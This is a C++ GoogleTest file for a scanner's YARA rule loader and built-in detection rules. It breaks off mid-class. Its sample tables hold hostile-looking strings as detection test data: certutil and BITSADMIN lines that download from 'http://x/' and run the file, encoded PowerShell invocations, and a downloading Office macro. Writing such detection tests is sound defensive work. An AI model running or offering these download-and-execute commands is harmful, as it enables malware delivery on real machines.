/*
 * Checks how YARA rules are loaded, compiled and matched, from single rule texts up to the rule
 * folder the program ships. Folder tests write rule files into a temporary folder, compile it and
 * compare identifiers and error log. Sample tests share one compiled set per suite, write each
 * text over the same file, scan it and compare the rule names in order. A folder without a usable
 * rule gives the built-in rules, so both sets have tables of texts that must match and look-alikes
 * that must not. Other tests cover changing files, time bounds and threads.
 */
#include "scanner/yara_rules.h"

#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>
#include <yara.h>

#include <algorithm>
#include <cerrno>
#include <set>
#include <sstream>
#include <thread>

#include "platform/file_open.h"
#include "platform/mapped_file.h"
#include "support/injected_faults.h"
#include "support/test_support.h"
#include "util/os_error.h"

namespace korvanel::yara {
namespace {

namespace fs = std::filesystem;
using testing::TempDir;
using testing::write_text;

// Holds the built-in identifiers in the order rule_identifiers gives them. Tests compare this list
// unsorted, so reordering the built-in rules breaks them as much as renaming one does. Finding
// exactly this list is also how a folder test tells that no rule file was usable and the fallback
// was taken.
const std::vector<std::string> kBuiltinIdentifiers = {
    "Korvanel_PowerShell_EncodedCommand", "Korvanel_Packed_PE_Indicators",
    "Korvanel_Office_Macro_AutoExec", "Korvanel_Script_Downloader",
    "Korvanel_Ransomware_Indicators"};

// Takes its argument by value and returns the ordered copy. Files in one folder come in whatever
// order the directory lists them, so folder tests with several rule files compare identifiers
// through this.
std::vector<std::string> sorted(std::vector<std::string> v) {
  std::sort(v.begin(), v.end());
  return v;
}

// Splits on line ends. The line end that closes the log adds no empty last line, so a log of five
// messages gives a size of exactly five.
std::vector<std::string> lines_of(const std::string& text) {
  std::vector<std::string> lines;
  std::istringstream in(text);
  for (std::string line; std::getline(in, line);) lines.push_back(line);
  return lines;
}

// Puts a zero byte after each input byte, which is UTF-16LE for ASCII text alone: "iex" becomes 69
// 00 65 00 78 00. A character outside ASCII would come out as one unit per input byte, so the
// sample that needs an en dash in this encoding appends its two bytes by hand.
std::string utf16le(std::string_view ascii) {
  std::string out;
  for (char c : ascii) {
    out.push_back(c);
    out.push_back('\0');
  }
  return out;
}

// Keeps the order scan_file reports. Callers compare whole vectors, so a sample expecting two
// rules must list them in that order, and an extra match fails as surely as a missing one. A file
// that cannot be scanned also gives an empty list here, so an empty expectation alone does not
// prove that the file was read.
std::vector<std::string> matched_rules(const RuleSet& rules, const fs::path& file) {
  std::vector<std::string> names;
  for (const YaraMatch& m : scan_file(&rules, file)) names.push_back(m.rule);
  return names;
}

// Gives each test its own temporary folder; the rules folder below it does not exist until a test
// creates it. dir_ must stay declared before rules_, whose initializer uses it. errors_ collects
// the log of each compile() in a test, so a test that compiles more than once has to clear it or
// expect the messages of all its runs.
class RuleFolderTest : public ::testing::Test {
 protected:
  RuleSet compile() { return compile_rules_from(rules_, errors_); }
  std::vector<std::string> active(const RuleSet& set) { return sorted(set.rule_identifiers()); }

  TempDir dir_;
  fs::path rules_ = dir_ / "rules";
  std::ostringstream errors_;
};

TEST_F(RuleFolderTest, MissingFolderUsesTheBuiltinRulesSilently) {
  const RuleSet set = compile();
  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
  EXPECT_EQ(errors_.str(), "");
  // nullopt means that no rule folder is given at all, which falls back to the built-in rules just
  // like a path that does not exist.
  EXPECT_EQ(compile_rules_from(std::nullopt, errors_).rule_identifiers(), kBuiltinIdentifiers);
}

TEST_F(RuleFolderTest, OnlyExactLowerCaseExtensionsAnywhereBelowAreLoaded) {
  write_text(rules_ / "top.yar", "rule Top { condition: true }");
  write_text(rules_ / "a/b/c/deep.yara", "rule Deep { condition: true }");
  write_text(rules_ / "upper.YAR", "rule Upper { condition: true }");
  write_text(rules_ / "notes.yara.txt", "rule Txt { condition: true }");
  // A name that starts with its only dot has no extension for std::filesystem:
  // path(".yar").extension() is empty. So this file and a/.yara are passed over along with the
  // upper-case and .txt ones, and none of them is worth a log line.
  write_text(rules_ / ".yar", "rule DotOnly { condition: true }");
  write_text(rules_ / "a/.yara", "rule DotOnly2 { condition: true }");
  const RuleSet set = compile();
  EXPECT_EQ(active(set), (std::vector<std::string>{"Deep", "Top"}));
  EXPECT_EQ(errors_.str(), "");
}

TEST_F(RuleFolderTest, UpperCaseExtensionAloneFallsBackToBuiltins) {
  write_text(rules_ / "only.YAR", "rule Upper { condition: true }");
  EXPECT_EQ(compile().rule_identifiers(), kBuiltinIdentifiers);
}

TEST_F(RuleFolderTest, NonUtf8AndMissingFilesAreSkippedAndUnreadableOnesNamed) {
  // The byte e9 followed by a space is not valid UTF-8, so the file is passed over without a
  // message. The dangling link likewise counts as a file that is gone, not as one that failed.
  // With nothing left to compile, the built-in rules stand in.
  write_text(rules_ / "latin1.yar", "rule Caf\xe9 { condition: true }");
  fs::create_directories(rules_);
  fs::create_symlink(rules_ / "gone.yar", rules_ / "dangling.yar");
  const RuleSet quiet = compile();
  EXPECT_EQ(quiet.rule_identifiers(), kBuiltinIdentifiers);
  EXPECT_TRUE(quiet.unreadable().empty());
  EXPECT_EQ(errors_.str(), "");

  // Something that is there but cannot be read as a file (and must not hang the loader).
  ASSERT_EQ(::mkfifo((rules_ / "pipe.yar").c_str(), 0600), 0);
  // A plain open of a pipe for reading waits for a writer, and none comes here, so a loader that
  // opened it that way would hang the test. The pipe is named with its full path both in
  // unreadable() and in the log, while latin1.yar and the dangling link stay unnamed in both.
  const RuleSet named = compile();
  EXPECT_EQ(named.rule_identifiers(), kBuiltinIdentifiers);
  const std::string pipe = (rules_ / "pipe.yar").string();
  EXPECT_EQ(named.unreadable(),
            (std::vector<UnreadableRuleFile>{{pipe, "Invalid argument (os error 22)"}}));
  EXPECT_EQ(errors_.str(), "[korvanel] yara: cannot read rule file " + pipe +
                               ": Invalid argument (os error 22)\n");
}

// One failed open or read of a rule file (a descriptor limit, a disk that stalled) must not drop
// its rules for the run; one that keeps failing is logged and named, and the rest still compile.
TEST_F(RuleFolderTest, ARuleFileThatFailsToReadIsTriedAgainThenLoggedAndNamed) {
  write_text(rules_ / "droppers.yar", "rule Dropper { condition: true }");
  write_text(rules_ / "other.yar", "rule Other { condition: true }");
  const std::string droppers = (rules_ / "droppers.yar").string();
  for (const bool on_read : {false, true}) {
    for (const int error : {EMFILE, EIO}) {
      SCOPED_TRACE(std::string(on_read ? "read " : "open ") + std::to_string(error));
      // Arms the given number of failures on opens or on reads of droppers.yar, with the error of
      // this turn of the loop. other.yar is left alone, so its rule shows whether the loader went
      // on to the rest of the folder.
      const auto fail = [&](int times) {
        if (on_read) {
          testing::fail_next(testing::FaultCall::Read, "/droppers.yar", error, times);
        } else {
          testing::fail_next(testing::FaultCall::Open, "/droppers.yar", error, times);
        }
      };
      errors_.str("");
      // One failure is made good by another try and leaves no trace in the set or in the log.
      // Three in a row, below, use up the loader's tries: the Dropper rule is gone, its file is
      // named with the system's text for the error, and the rule Other still compiles.
      fail(1);
      const RuleSet once = compile();
      EXPECT_EQ(active(once), (std::vector<std::string>{"Dropper", "Other"}));
      EXPECT_TRUE(once.unreadable().empty());
      EXPECT_EQ(errors_.str(), "");

      fail(3);
      const RuleSet lost = compile();
      // Faults left over would hit the next turn of the loop, whose first compile expects a single
      // failure.
      testing::clear_faults();
      EXPECT_EQ(active(lost), (std::vector<std::string>{"Other"}));
      EXPECT_EQ(lost.unreadable(),
                (std::vector<UnreadableRuleFile>{{droppers, os_error_text(error)}}));
      EXPECT_EQ(errors_.str(), "[korvanel] yara: cannot read rule file " + droppers + ": " +
                                   os_error_text(error) + "\n");
    }
  }
}

// A read of a rule file that ends before its end (the file cut or rewritten under the reader) is
// no file with fewer rules: it is read again, and one that keeps ending early is named. The set
// keeps what it could not read however it is moved, as the process's set is moved into place.
TEST_F(RuleFolderTest, ARuleFileWhoseReadEndsEarlyIsReadAgainThenNamedAndTheSetKeepsTheName) {
  write_text(rules_ / "droppers.yar", "rule Dropper { condition: true }");
  write_text(rules_ / "other.yar", "rule Other { condition: true }");
  const std::string droppers = (rules_ / "droppers.yar").string();
  // A read that ends after 0 bytes looks like an empty file, and one that ends after 5 leaves just
  // "rule ", so either could pass for a rule file with less in it. The loader has to notice the
  // short read by itself, since no call reports an error.
  for (const std::size_t bytes : {std::size_t{0}, std::size_t{5}}) {
    SCOPED_TRACE(bytes);
    const testing::FaultScope faults;
    errors_.str("");
    // A single short read is followed by a full one, so both rules are there and nothing is
    // logged.
    testing::end_reads_early("/droppers.yar", bytes, 1);
    EXPECT_EQ(active(compile()), (std::vector<std::string>{"Dropper", "Other"}));
    EXPECT_EQ(errors_.str(), "");

    // A hundred short reads outlast the loader's tries, so the rule is dropped and the path is
    // kept together with an error that tells where the read ended.
    testing::end_reads_early("/droppers.yar", bytes, 100);
    RuleSet lost = compile();
    testing::clear_faults();
    EXPECT_EQ(active(lost), (std::vector<std::string>{"Other"}));
    ASSERT_EQ(lost.unreadable().size(), 1u);
    EXPECT_EQ(lost.unreadable()[0].path, droppers);
    EXPECT_THAT(lost.unreadable()[0].error, ::testing::HasSubstr("read ended after"));
    // Copies the list before the set is moved from. The move constructor and the move assignment
    // below must both carry the names along with the compiled rules; the assignment goes into a
    // set built from a null pointer, so whatever it holds afterwards came from the move.
    const std::vector<UnreadableRuleFile> named = lost.unreadable();

    RuleSet moved(std::move(lost));
    EXPECT_EQ(moved.unreadable(), named);
    RuleSet assigned(nullptr);
    assigned = std::move(moved);
    EXPECT_EQ(assigned.unreadable(), named);
  }
}

// A rule folder that is there but cannot be looked at is not a missing one.
TEST_F(RuleFolderTest, ARuleFolderThatCannotBeLookedAtIsNamed) {
  fs::create_symlink("rules", rules_);  // every look through it fails (ELOOP)
  // The link points at its own name, so resolving it fails although something is there. The
  // built-in rules are used as for a missing folder, but this time the folder's path is put in
  // unreadable() and logged, which is what lets a caller tell the two apart.
  const RuleSet set = compile();
  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
  ASSERT_EQ(set.unreadable().size(), 1u);
  EXPECT_EQ(set.unreadable()[0].path, rules_.string());
  EXPECT_NE(errors_.str().find("cannot read rule folder " + rules_.string()), std::string::npos)
      << errors_.str();
}

TEST_F(RuleFolderTest, ManyFailuresReportFiveAndCountTheRest) {
  // Seven broken files meet a report limit of five, so the log must hold five errors and one
  // closing line that counts the other 2, six lines in all. The order in which the folder lists
  // its files is open, so the loop further down reads each file's digit from its own log line
  // instead of assuming it.
  for (int i = 0; i < 7; ++i) {
    write_text(rules_ / ("bad" + std::to_string(i) + ".yar"),
               "rule Bad" + std::to_string(i) + " {\n  condition: nonsense\n}\n");
  }
  write_text(rules_ / "good.yar", "rule Good { condition: true }");
  const RuleSet set = compile();
  EXPECT_EQ(set.rule_identifiers(), (std::vector<std::string>{"Good"}));

  const std::vector<std::string> lines = lines_of(errors_.str());
  ASSERT_EQ(lines.size(), 6u) << errors_.str();
  for (int i = 0; i < 5; ++i) {
    const std::string& line = lines[static_cast<std::size_t>(i)];
    const std::size_t at = line.find(".yar: error: ");
    ASSERT_EQ(line.rfind("[korvanel] yara compile error in " + (rules_ / "bad").string(), 0), 0u)
        << line;
    ASSERT_NE(at, std::string::npos) << line;
    const std::string file = line.substr(33, at + 4 - 33);
    const std::string rule = "Bad" + file.substr(file.size() - 5, 1);
    EXPECT_EQ(line.substr(at + 6),
              "error: rule \"" + rule + "\" in " + file + "(2): undefined identifier \"nonsense\"");
  }
  EXPECT_EQ(lines[5], "[korvanel] yara: 2 additional compile errors suppressed");
}

TEST_F(RuleFolderTest, FiveFailuresAndNoGoodFileUseTheBuiltins) {
  // Exactly five failures fit the limit, so no line about suppressed errors may follow; a limit
  // check that is off by one shows up here. No file compiled, hence the built-in rules.
  for (int i = 0; i < 5; ++i) {
    write_text(rules_ / ("bad" + std::to_string(i) + ".yar"), "rule {");
  }
  const RuleSet set = compile();
  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
  EXPECT_EQ(lines_of(errors_.str()).size(), 5u) << errors_.str();
  EXPECT_EQ(errors_.str().find("suppressed"), std::string::npos);
}

TEST_F(RuleFolderTest, AFailedSourceAddsNothingAndLaterSourcesStillCompile) {
  // A folder's files are compiled before its sub-folders', so nesting fixes the order found.
  write_text(rules_ / "first.yar",
             "rule Shared { condition: true }\nrule FromFirst { condition: true }");
  // Partial is valid and stands before the clash, yet it must not survive: a source is taken whole
  // or left out whole. last.yar lies one level deeper and so compiles after the failure, which
  // shows that a bad source does not end the load.
  write_text(rules_ / "sub/dup.yar",
             "rule Partial { condition: true }\nrule Shared { condition: false }");
  write_text(rules_ / "sub/sub/last.yar", "rule Last { condition: true }");
  const RuleSet set = compile();
  EXPECT_EQ(active(set), (std::vector<std::string>{"FromFirst", "Last", "Shared"}));
  const std::vector<std::string> lines = lines_of(errors_.str());
  ASSERT_EQ(lines.size(), 1u) << errors_.str();
  EXPECT_NE(lines[0].find("dup.yar"), std::string::npos);
  EXPECT_NE(lines[0].find("duplicated identifier \"Shared\""), std::string::npos) << lines[0];
}

TEST_F(RuleFolderTest, AClashAfterAFailureIsStillRefusedAndTheRestKept) {
  write_text(rules_ / "a.yar", "rule A { condition: true }");
  // The unfinished rule fails first and clash.yar is compiled after it. If recovering from that
  // failure lost the names already taken, rule A would be accepted a second time and C would
  // appear in the set. Only the A of a.yar and the D of the deepest folder may remain, and the log
  // must name the two failed files but not last.yar.
  write_text(rules_ / "b/broken.yar", "rule Broken { condition: ");
  write_text(rules_ / "b/c/clash.yar", "rule A { condition: false }\nrule C { condition: true }");
  write_text(rules_ / "b/c/d/last.yar", "rule D { condition: true }");
  const RuleSet set = compile();
  EXPECT_EQ(active(set), (std::vector<std::string>{"A", "D"}));
  const std::string report = errors_.str();
  EXPECT_NE(report.find("broken.yar"), std::string::npos) << report;
  EXPECT_NE(report.find("clash.yar"), std::string::npos) << report;
  EXPECT_EQ(report.find("last.yar"), std::string::npos) << report;
}

TEST_F(RuleFolderTest, IncludesAreRefused) {
  // The .txt extension keeps the loader from picking this file up by itself, so FromInclude could
  // enter the set only through the include in inc.yar. The include is an error, and that drops
  // Includer too, since it belongs to the same source.
  write_text(rules_ / "inner/secret.txt", "rule FromInclude { condition: true }");
  write_text(rules_ / "inc.yar", "include \"inner/secret.txt\"\nrule Includer { condition: true }");
  write_text(rules_ / "x/plain.yar", "rule Plain { condition: true }");
  const RuleSet set = compile();
  EXPECT_EQ(set.rule_identifiers(), (std::vector<std::string>{"Plain"}));
  EXPECT_NE(errors_.str().find("includes are disabled"), std::string::npos) << errors_.str();
}

TEST_F(RuleFolderTest, FolderLinksAreFollowedOnceAndCyclesEnd) {
  write_text(rules_ / "a.yar", "rule A { condition: true }");
  write_text(rules_ / "sub/b.yar", "rule B { condition: true }");
  write_text(dir_ / "elsewhere/c.yar", "rule C { condition: true }");
  // back_to_top makes a cycle through the root of the rules, self makes one through its own
  // folder, and linked leads to a folder outside. Each real folder is to be visited once, however
  // many paths lead to it, so the walk ends and A, B and C appear one time each.
  fs::create_directory_symlink(rules_, rules_ / "sub/back_to_top");
  fs::create_directory_symlink(rules_ / "sub", rules_ / "sub/self");
  fs::create_directory_symlink(dir_ / "elsewhere", rules_ / "linked");
  const RuleSet set = compile();
  EXPECT_EQ(active(set), (std::vector<std::string>{"A", "B", "C"}));
  EXPECT_EQ(errors_.str(), "");  // a file met twice would fail as a duplicate
}

TEST_F(RuleFolderTest, SourceWithANulByteIsRejectedWhole) {
  write_text(rules_ / "nul.yar",
             std::string("rule Before { condition: true }\n\0rule After {", 45));
  const RuleSet set = compile();
  EXPECT_EQ(set.rule_identifiers(), kBuiltinIdentifiers);
  EXPECT_NE(errors_.str().find("nul.yar(2): unexpected NUL character"), std::string::npos)
      << errors_.str();
}

TEST(RuleSource, CompilesAloneWithoutTheBuiltinFallback) {
  std::ostringstream errors;
  // A single source is compiled on its own, and a failure leaves an empty set instead of the
  // built-in rules, so a caller can tell a bad source from a good one. The first argument is the
  // name that messages use for the source.
  const RuleSet good = compile_rule_source("one.yar", "rule One { condition: true }", errors);
  EXPECT_EQ(good.rule_identifiers(), std::vector<std::string>{"One"});
  EXPECT_EQ(errors.str(), "");
  const RuleSet bad = compile_rule_source("bad.yar", "rule Bad { condition: ", errors);
  EXPECT_TRUE(bad.rule_identifiers().empty());
  EXPECT_NE(errors.str().find("yara compile error in bad.yar"), std::string::npos) << errors.str();
}

TEST_F(RuleFolderTest, MetadataExternalsAndPrivateRules) {
  // Each rule isolates one case. An integer severity and a capitalised key are ignored, which
  // gives Suspicious and the rule's name; of two severities the last counts; a boolean description
  // is ignored while the severity beside it still holds. EmptyName matches and NamedFile does not,
  // although the scanned file is called sample.txt, because the external variables stay empty
  // during the scan.
  write_text(rules_ / "meta.yar", R"(
rule IntSeverity { meta: severity = 3 condition: true }
rule TwoSeverities { meta: severity = "Low" severity = "Critical" description = "d" condition: true }
rule CapitalKey { meta: Severity = "High" Description = "x" condition: true }
rule BoolDescription { meta: description = true severity = "High" condition: true }
rule EmptyName { condition: filename == "" and filepath == "" and extension == "" }
rule NamedFile { condition: filename == "sample.txt" }
private rule Hidden { condition: true }
rule UsesHidden { condition: Hidden }
)");
  write_text(dir_ / "sample.txt", "anything");
  const RuleSet set = compile();
  EXPECT_EQ(errors_.str(), "");
  // Hidden is true as well, but it is private: YARA evaluates it for UsesHidden and does not
  // report it. The list is compared in the order in which the rules stand in the source.
  EXPECT_EQ(scan_file(&set, dir_ / "sample.txt"),
            (std::vector<YaraMatch>{{"IntSeverity", "Suspicious", "IntSeverity"},
                                    {"TwoSeverities", "Critical", "d"},
                                    {"CapitalKey", "Suspicious", "CapitalKey"},
                                    {"BoolDescription", "High", "BoolDescription"},
                                    {"EmptyName", "Suspicious", "EmptyName"},
                                    {"UsesHidden", "Suspicious", "UsesHidden"}}));
}

TEST(YaraMetadata, OnlyStringValuesOfTheExactKeysCountAndTheLastWins) {
  const auto text = [](std::string key, std::string value) {
    return RuleMeta{std::move(key), {MetaValue::Kind::String, false, 0, 0, std::move(value)}};
  };
  const RuleMeta integer{"severity", {MetaValue::Kind::Integer, false, 3, 0, ""}};
  const RuleMeta bytes{"description", {MetaValue::Kind::Bytes, false, 0, 0, "\xff"}};
  // The severity goes from High past the integer 3, which neither replaces nor resets it, to
  // Critical, the last string under that key. The only value under the exact key description is of
  // the bytes kind, and DESCRIPTION differs in case, so the description falls back to the rule
  // name R. With no metadata at all, as in the second check, the severity is Suspicious.
  const RuleMeta metadata[] = {text("severity", "High"),     integer,
                               text("severity", "Critical"), bytes,
                               text("DESCRIPTION", "no"),    text("author", "Korvanel")};
  EXPECT_EQ(match_from_metadata("R", metadata), (YaraMatch{"R", "Critical", "R"}));
  EXPECT_EQ(match_from_metadata("R", {}), (YaraMatch{"R", "Suspicious", "R"}));
}

// One row of a sample table: name only labels a failure, content is written to the file as it
// stands, and matches is the full ordered list of expected rules, empty for a look-alike.
struct Sample {
  const char* name;
  std::string content;
  std::vector<std::string> matches;
};

// Compiles the built-in rules once for the suite and shares them through a static pointer, so the
// cost of compiling is not paid by each test. Sharing works because a scan takes the set as const.
// The temporary folder is an ordinary member, so each test starts with an empty one. The pointer
// is set only between SetUpTestSuite and TearDownTestSuite.
class BuiltinRulesTest : public ::testing::Test {
 protected:
  static void SetUpTestSuite() {
    std::ostringstream errors;
    rules_ = new RuleSet(compile_rules_from(std::nullopt, errors));
    ASSERT_EQ(errors.str(), "");
  }
  static void TearDownTestSuite() {
    delete rules_;
    rules_ = nullptr;
  }
  static RuleSet* rules_;
  TempDir dir_;
};
RuleSet* BuiltinRulesTest::rules_ = nullptr;

TEST_F(BuiltinRulesTest, EachRuleMatchesItsSamplesAndNothingElse) {
  const std::string ps = "Korvanel_PowerShell_EncodedCommand";
  const std::string pe = "Korvanel_Packed_PE_Indicators";
  const std::string macro = "Korvanel_Office_Macro_AutoExec";
  const std::string dl = "Korvanel_Script_Downloader";
  const std::string ransom = "Korvanel_Ransomware_Indicators";
  // Keeps the packer names 300 bytes away from the MZ at the start, so a match cannot depend on
  // the two standing close together.
  const std::string pad(300, '.');
  // The near misses take away one thing at a time: decoding without running, the switch without
  // PowerShell, MZ one byte late, one file enumeration call in place of two. Loosening a condition
  // by one clause is likely to fail on one of them. The ransomware sample gives its length of 72
  // because the text holds NUL bytes that would otherwise end it early.
  const Sample samples[] = {
      {"ps encoded", "C:\\> POWERSHELL.exe -NoP -EncodedCommand SQBFAFgA", {ps}},
      {"ps short flag", "pwsh -enc SQBFAFgA", {ps}},
      {"ps wide", utf16le("powershell -e JABzAD0A"), {ps}},
      {"ps decode and run", "pwsh -c \"[Convert]::FromBase64String($x) | iex\"", {ps}},
      {"ps plain", "powershell Get-ChildItem -Recurse", {}},
      {"ps decode without run", "powershell [Convert]::FromBase64String($x)", {}},
      {"flag without ps", "tool.exe -EncodedCommand abc", {}},
      {"upx", "MZ" + pad + "UPX0" + pad + "UPX1", {pe}},
      {"themida any case", "MZ" + pad + ".THEMIDA", {pe}},
      {"mz not at start", " MZ" + pad + "UPX!", {}},
      {"plain pe", "MZ" + pad + ".text", {}},
      {"macro", "Sub AutoOpen()\n Set o = CreateObject(\"WScript.Shell\")\nEnd Sub", {macro}},
      {"workbook", "Private Sub workbook_open()\n URLDownloadToFile 0, u, f\n Shell f\n", {macro}},
      {"macro harmless", "Sub AutoOpen()\n MsgBox \"hello\"\nEnd Sub", {}},
      {"one bad verb", "Sub Document_Open()\n CreateObject(\"Excel.Application\")\n", {}},
      // The debug symbols of a system library can hold every macro word.
      {"program file with macro words", "MZ" + pad + "AutoOpen CreateObject WScript.Shell", {}},
      {"downloader", "certutil -urlcache -f http://x/a.exe a.exe\r\ncmd /c a.exe", {dl}},
      {"bits", "BITSADMIN /transfer j http://x/p p\nrundll32 p,Run", {dl}},
      {"download only", "curl http://example.invalid/file -o file", {}},
      {"ransomware",
       std::string("FindFirstFileW\0FindNextFileW\0CryptEncrypt\0Your files have been encrypted",
                   72),
       {ransom}},
      {"ransomware wide",
       utf16le("FindFirstFileW GetLogicalDriveStringsW BCryptEncrypt bitcoin"),
       {ransom}},
      {"enumeration and crypto", "FindFirstFileW FindNextFileW CryptEncrypt hello", {}},
      {"one enumeration", "FindFirstFileW CryptEncrypt ransom", {}},
      {"empty", "", {}},
  };
  // Each sample overwrites the same file, whose name has no extension, so only the content can
  // decide the match.
  for (const Sample& s : samples) {
    write_text(dir_ / "sample", s.content);
    EXPECT_EQ(matched_rules(*rules_, dir_ / "sample"), s.matches) << s.name;
  }
}

TEST_F(BuiltinRulesTest, MatchesCarryTheRuleMetadata) {
  write_text(dir_ / "s.ps1", "powershell -enc AAAA");
  EXPECT_EQ(scan_file(rules_, dir_ / "s.ps1"),
            (std::vector<YaraMatch>{{"Korvanel_PowerShell_EncodedCommand", "High",
                                     "PowerShell launched with base64 encoded command"}}));
  // Pins the key order rule, severity, description and the compact form without spaces, apart from
  // the comparison of the values above.
  EXPECT_EQ(json::dump_compact(to_json(scan_file(rules_, dir_ / "s.ps1")[0])),
            R"({"rule":"Korvanel_PowerShell_EncodedCommand","severity":"High",)"
            R"("description":"PowerShell launched with base64 encoded command"})");
}

TEST_F(BuiltinRulesTest, DownloaderRuleStopsAt200KB) {
  const std::string body = "certutil -urlcache -f http://x/a a\ncmd /c a\n";
  // Spaces fill the text up to 204799 bytes in one file and 204800 in the other, so the two differ
  // by a single byte. The rule's size condition is strict: 200 times 1024 is 204800, and a file of
  // exactly that size is already too large.
  write_text(dir_ / "small.bat", body + std::string(204799 - body.size(), ' '));
  write_text(dir_ / "large.bat", body + std::string(204800 - body.size(), ' '));
  EXPECT_EQ(matched_rules(*rules_, dir_ / "small.bat"),
            (std::vector<std::string>{"Korvanel_Script_Downloader"}));
  EXPECT_TRUE(matched_rules(*rules_, dir_ / "large.bat").empty());
}

TEST_F(BuiltinRulesTest, FilesThatCannotBeScannedGiveNoMatches) {
  write_text(dir_ / "s.ps1", "powershell -enc AAAA");
  // A null set, a file that is gone, a folder and a pipe all end in an empty list and not in an
  // exception, so a caller looping over files needs no special case for them.
  EXPECT_TRUE(scan_file(nullptr, dir_ / "s.ps1").empty());
  EXPECT_TRUE(scan_file(rules_, dir_ / "deleted.ps1").empty());
  EXPECT_TRUE(scan_file(rules_, dir_.path()).empty());
  ASSERT_EQ(::mkfifo((dir_ / "pipe.ps1").c_str(), 0600), 0);
  EXPECT_TRUE(scan_file(rules_, dir_ / "pipe.ps1").empty());  // returns at once, no writer needed
  // Larger than the scan's limit: not read at all.
  EXPECT_TRUE(scan_file(rules_, dir_ / "s.ps1", 10).empty());
  // The text is 20 bytes long, so a limit of 20 still scans it: the limit is the largest size
  // allowed, not the first one refused.
  EXPECT_EQ(scan_file(rules_, dir_ / "s.ps1", 20).size(), 1u);
}

TEST_F(BuiltinRulesTest, FileTruncatedWhileMappedEndsTheScanWithoutAFault) {
  // The matching text lies behind 4 MiB of filler, so the one match found before the file is cut
  // proves that the scan got to the end through the mapping.
  write_text(dir_ / "big.bin", std::string(4 << 20, 'A') + "powershell -enc AAAA");
  const platform::ReadFile file = platform::open_regular_file(dir_ / "big.bin");
  const platform::MappedFile mapping = platform::MappedFile::map(file, kMaxScanBytes);
  const std::optional<std::vector<YaraMatch>> whole = scan_mapped(*rules_, mapping.bytes());
  ASSERT_TRUE(whole);
  EXPECT_EQ(whole->size(), 1u);
  // Cutting the file to nothing leaves the mapping's address range in place with no file behind
  // it, and touching such a page raises SIGBUS. The scan has to turn that into a result instead of
  // ending the process: scan_bytes gives an empty list and scan_mapped gives no value.
  ASSERT_EQ(::truncate((dir_ / "big.bin").c_str(), 0), 0);
  EXPECT_TRUE(scan_bytes(*rules_, mapping.bytes()).empty());
  // Told apart from a clean file: its bytes were not all there to scan.
  EXPECT_FALSE(scan_mapped(*rules_, mapping.bytes()));
}

// A scan stopped by its time bound has not read every byte: it says so instead of giving the
// matches found so far, from memory of our own and through a mapping alike. A bound of one
// nanosecond has passed before any machine reads the first bytes.
TEST_F(BuiltinRulesTest, AScanPastItsTimeBoundIsNotWhole) {
  write_text(dir_ / "big.bin", std::string(64 << 10, 'A') + "powershell -enc AAAA");
  const platform::ReadFile file = platform::open_regular_file(dir_ / "big.bin");
  const platform::MappedFile mapping = platform::MappedFile::map(file, kMaxScanBytes);
  for (const Memory memory : {Memory::Owned, Memory::Mapped}) {
    // The same bytes are scanned with the default bound first, which finds the one match. That
    // shows that the missing value two lines further down comes from the short bound and not from
    // the content or the kind of memory.
    const auto whole = scan_whole(*rules_, mapping.bytes(), memory);
    ASSERT_TRUE(whole);
    EXPECT_EQ(whole->size(), 1u);
    EXPECT_FALSE(scan_whole(*rules_, mapping.bytes(), memory, std::chrono::nanoseconds(1)));
  }
  // Even an empty file gets a bound of a second or more, so a brief stall does not cut a small
  // scan short, and the bound grows with the size: a file at the scan limit is given longer than
  // an empty one.
  EXPECT_GE(scan_time_bound(0), std::chrono::seconds(1));
  EXPECT_GT(scan_time_bound(kMaxScanBytes), scan_time_bound(0));
}

// A file the YARA layer never read gives no verdict, where the plain form keeps its empty list.
TEST_F(BuiltinRulesTest, AFileThatCannotBeOpenedIsNotScannedWhole) {
  write_text(dir_ / "clean.txt", "nothing to see");
  std::filesystem::create_directory(dir_ / "folder");
  // One name does not exist and the other is a folder. scan_file_whole keeps apart what scan_file
  // merges: no value when nothing was read, an empty list when the file was read and nothing
  // matched. clean.txt below is the second case.
  for (const char* name : {"missing.txt", "folder"}) {
    SCOPED_TRACE(name);
    EXPECT_FALSE(scan_file_whole(rules_, dir_ / name));
    EXPECT_TRUE(scan_file(rules_, dir_ / name).empty());
  }
  const auto whole = scan_file_whole(rules_, dir_ / "clean.txt");
  ASSERT_TRUE(whole);
  EXPECT_TRUE(whole->empty());
}

TEST_F(BuiltinRulesTest, ConcurrentScansShareTheRuleSet) {
  write_text(dir_ / "hit.ps1", "powershell -EncodedCommand AAAA");
  write_text(dir_ / "clean.txt", "nothing to see");
  // Eight threads run 50 turns of two scans each, which makes 800 scans over one set. Wrong
  // results are counted in an atomic and checked once after the joins. Using a file that matches
  // and one that does not shows both a match that got lost and one that leaked from one scan into
  // another.
  std::atomic<int> wrong{0};
  std::vector<std::thread> threads;
  for (int t = 0; t < 8; ++t) {
    threads.emplace_back([&] {
      for (int i = 0; i < 50; ++i) {
        if (scan_file(rules_, dir_ / "hit.ps1").size() != 1) ++wrong;
        if (!scan_file(rules_, dir_ / "clean.txt").empty()) ++wrong;
      }
    });
  }
  for (auto& t : threads) t.join();
  EXPECT_EQ(wrong.load(), 0);
}

TEST(CompiledRules, BuiltOnceForTheProcess) {
  // The address identifies the set: a thread that was handed a set of its own would see a
  // different pointer. The set must also hold rules, since four threads agreeing on an empty one
  // would prove little.
  const RuleSet* first = &compiled_rules();
  std::vector<std::thread> threads;
  std::atomic<int> different{0};
  for (int t = 0; t < 4; ++t) {
    threads.emplace_back([&] {
      if (&compiled_rules() != first) ++different;
    });
  }
  for (auto& t : threads) t.join();
  EXPECT_EQ(different.load(), 0);
  EXPECT_FALSE(first->rule_identifiers().empty());
}

// The rule set the program ships in resources/rules.
class ShippedRulesTest : public ::testing::Test {
 protected:
  // Compiles straight from the source tree's resources folder, whose path comes from the
  // KORVANEL_SOURCE_RESOURCES macro, so an edit to a rule file is tested without installing it.
  // The log is kept and not asserted here: one test reports it, and the sample tests still run on
  // whatever did compile.
  static void SetUpTestSuite() {
    std::ostringstream errors;
    rules_ = new RuleSet(compile_rules_from(fs::path(KORVANEL_SOURCE_RESOURCES) / "rules", errors));
    errors_ = new std::string(errors.str());
  }
  static void TearDownTestSuite() {
    delete rules_;
    delete errors_;
    rules_ = nullptr;
    errors_ = nullptr;
  }
  static RuleSet* rules_;
  static std::string* errors_;
